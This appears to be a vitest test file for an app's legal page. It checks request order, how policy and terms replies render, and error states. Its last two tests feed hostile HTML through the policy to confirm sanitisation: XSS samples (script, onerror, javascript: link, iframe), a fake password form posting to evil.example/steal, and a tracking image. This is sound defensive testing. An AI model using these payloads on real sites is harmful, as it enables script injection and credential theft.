/*
 * Opens the legal page against a fake HTTP layer and checks what is asked for, what is drawn and
 * in which order replies may arrive. Both content pages come from the one path get_cms and are
 * told apart by the page_url field. Most tests install their handlers before opening the route,
 * because the page sends its requests as it opens, and then release the held replies one by one.
 * The last two tests feed hostile markup through the policy and inspect the resulting DOM.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { fireEvent, screen, waitFor, within } from '@testing-library/react';
import { AppDataHelper } from '../../state/app_data_helper';
import { tr } from '../../i18n/app_localizations';
import { NavigationHelper } from '../../framework/navigation_helper';
import { FakeHttp, failed, ok, type SentRequest } from '../../test/fake_http';
import { platform } from '../../platform';
import { FakeUrlLauncher } from '../../platform/url_launcher';
import { settle } from '../../test/render_app';
import { expectErrorStateAndRetry, setUpScreens, tearDownScreens } from '../../test/screen_test_kit';


let http: FakeHttp;


/**
 * Waits for the route's element and then lets pending work settle. The wait alone may take 10
 * seconds, which is why the tests raise their own limit to 20.
 */
async function open(route: string): Promise<void> {
  void NavigationHelper.openScreen(null, route);
  await waitFor(() => expect(document.querySelector(`[data-route="${route}"]`)).not.toBeNull(), { timeout: 10_000 });
  await settle();
}

async function setUp(): Promise<void> {
  http = (await setUpScreens()).http;
}

afterEach(tearDownScreens);
import { DefaultValues } from '../../model/response/default_values';

const page = (content: string) => ok({ status: null, about_us: { id: '1', content } });

/** Answers each content page when the test says so. */
function holdPages(): Record<'terms' | 'privacy', (content: string) => void> {
  // These do nothing until the matching request has arrived, so a reply released before the page
  // is open is lost.
  const answers = { terms: (_: string) => {}, privacy: (_: string) => {} };
  http.on('get_cms', (request) => {
    const hold = FakeHttp.hold();
    // Any page_url other than the terms counts as the policy.
    const which = request.fields.page_url === 'terms_n_conditions' ? 'terms' : 'privacy';
    answers[which] = (content) => hold.held.answer(page(content));
    return hold.answer;
  });
  // The wrappers look the function up when called. Returning answers.terms itself would hand out
  // the initial empty function, since the handler replaces it later.
  return {
    terms: (content) => answers.terms(content),
    privacy: (content) => answers.privacy(content),
  };
}

/**
 * Queries without throwing, so a test can also assert that the card is absent.
 */
const card = () => screen.queryByTestId('legal-card');

beforeEach(setUp);

describe('the legal page', () => {
  it('asks for the terms and then the privacy policy in the app language', async () => {
    // The language must be in place before the page opens, as the requests are built at that
    // point.
    const defaults = new DefaultValues();
    defaults.languageCode = 'ar';
    AppDataHelper.defaultValues = defaults;
    holdPages();
    await open('/leagl');
    // Comparing arrays of pairs fixes the order of the two requests and the order of the fields
    // within each.
    expect(http.to('get_cms').map((r) => r.form)).toEqual([
      [
        ['page_url', 'terms_n_conditions'],
        ['language_code', 'ar'],
      ],
      [
        ['page_url', 'privacypolicy'],
        ['language_code', 'ar'],
      ],
    ]);
  }, 20_000);

  it('shows the policy as soon as it arrives, before the terms', async () => {
    const pages = holdPages();
    await open('/leagl');
    expect(screen.getByRole('progressbar')).toBeTruthy();
    pages.privacy('<p>Policy text</p>');
    await waitFor(() => expect(card()?.textContent).toBe('Policy text'));
    expect(screen.getByRole('heading').textContent).toBe(tr('privacy_policy'));
    expect(screen.queryByRole('progressbar')).toBeNull();
    pages.terms('<p>Terms text</p>');
    // Gives a wrong redraw time to happen; checking at once would pass even if the terms replaced
    // the policy a moment later.
    await settle(10);
    expect(screen.queryByText('Terms text')).toBeNull();
  }, 20_000);

  it('keeps the spinner while only the terms have come, and shows the policy when it comes', async () => {
    const pages = holdPages();
    await open('/leagl');
    pages.terms('<p>Terms</p>');
    await settle(20);
    expect(screen.getByRole('progressbar')).toBeTruthy();
    expect(card()).toBeNull();
    pages.privacy('<p>Later</p>');
    await waitFor(() => expect(card()?.textContent).toBe('Later'));
  }, 20_000);

  it('shows an empty card, not a spinner for ever, for a policy with empty content', async () => {
    const pages = holdPages();
    await open('/leagl');
    pages.terms('<p>Terms</p>');
    pages.privacy('');
    await waitFor(() => expect(card()?.textContent).toBe(''));
    expect(screen.queryByRole('progressbar')).toBeNull();
  }, 20_000);

  // The second case is a successful reply that lacks about_us, which has to count as a failure and
  // not as an empty policy.
  it.each([
    ['a refusal', () => failed('No page')],
    ['a reply without its page', () => ok({ status: null })],
  ])('shows the error state under the title for %s, and the retry asks for the policy again', async (_what, answer) => {
    // The terms succeed in both cases, so the error state can come only from the policy.
    const privacy = (request: SentRequest) => (request.fields.page_url === 'privacypolicy' ? answer() : page('<p>Terms</p>'));
    http.on('get_cms', privacy);
    await open('/leagl');
    expect(screen.getByRole('heading').textContent).toBe(tr('privacy_policy'));
    await expectErrorStateAndRetry(http, 'get_cms', () => page('<p>Policy text</p>'), () => expect(card()?.textContent).toBe('Policy text'));
  }, 20_000);

  it('shows the policy without anything that could run', async () => {
    const alert = vi.spyOn(window, 'alert').mockImplementation(() => {});
    const pages = holdPages();
    await open('/leagl');
    pages.terms('<p>t</p>');
    // Four ways for markup to run code: a script element, an event attribute on an image that
    // fails to load, a javascript: link and a frame.
    pages.privacy('<p>Safe</p><script>alert(1)</script><img src="x" onerror="alert(2)"><a href="javascript:alert(3)">link</a><iframe src="https://evil.example"></iframe>');
    await waitFor(() => expect(card()?.textContent).toContain('Safe'));
    const html = card()?.innerHTML ?? '';
    expect(html).not.toMatch(/<script|onerror|javascript:|<iframe/i);
    // Leaves time for a delayed handler, such as the image's onerror, to fire before the spy is
    // checked.
    await settle(20);
    expect(alert).not.toHaveBeenCalled();
  }, 20_000);

  it('keeps the policy inside its card: no overlay, no form, nothing foreign loaded, links opened outside', async () => {
    const launcher = new FakeUrlLauncher();
    platform.set({ urlLauncher: launcher });
    const pages = holdPages();
    await open('/leagl');
    // The terms are left unanswered here, since the card depends on the policy alone.
    pages.privacy(
      '<div style="position:fixed;inset:0;z-index:9999;background:red" class="MuiModal-root">Covered</div>' +
        '<style>* { display: none }</style>' +
        '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Sign in</button></form>' +
        '<p>Read <a href="https://evil.example/more">more</a></p><img src="https://evil.example/track.gif">',
    );
    await waitFor(() => expect(card()?.textContent).toContain('Covered'));
    const shown = card()?.querySelector('.html-view') as HTMLElement;
    // Inline styles and class names are included because either could lift the text out of the
    // card, the second by borrowing the app's own modal class.
    expect(shown.querySelector('[style], [class], style, form, input, button, img')).toBeNull();
    // One div and one p remain, each taking its direction from its own text, so an Arabic and an
    // English paragraph can stand in the same policy.
    expect([...shown.querySelectorAll('p, div')].map((block) => block.getAttribute('dir'))).toEqual(['auto', 'auto']);
    fireEvent.click(within(shown).getByText('more'));
    // The link goes to the launcher, and the check after it shows that the legal page itself was
    // not navigated away.
    expect(launcher.launched).toEqual(['https://evil.example/more']);
    expect(document.querySelector('[data-route="/leagl"]')).not.toBeNull();
  }, 20_000);
});
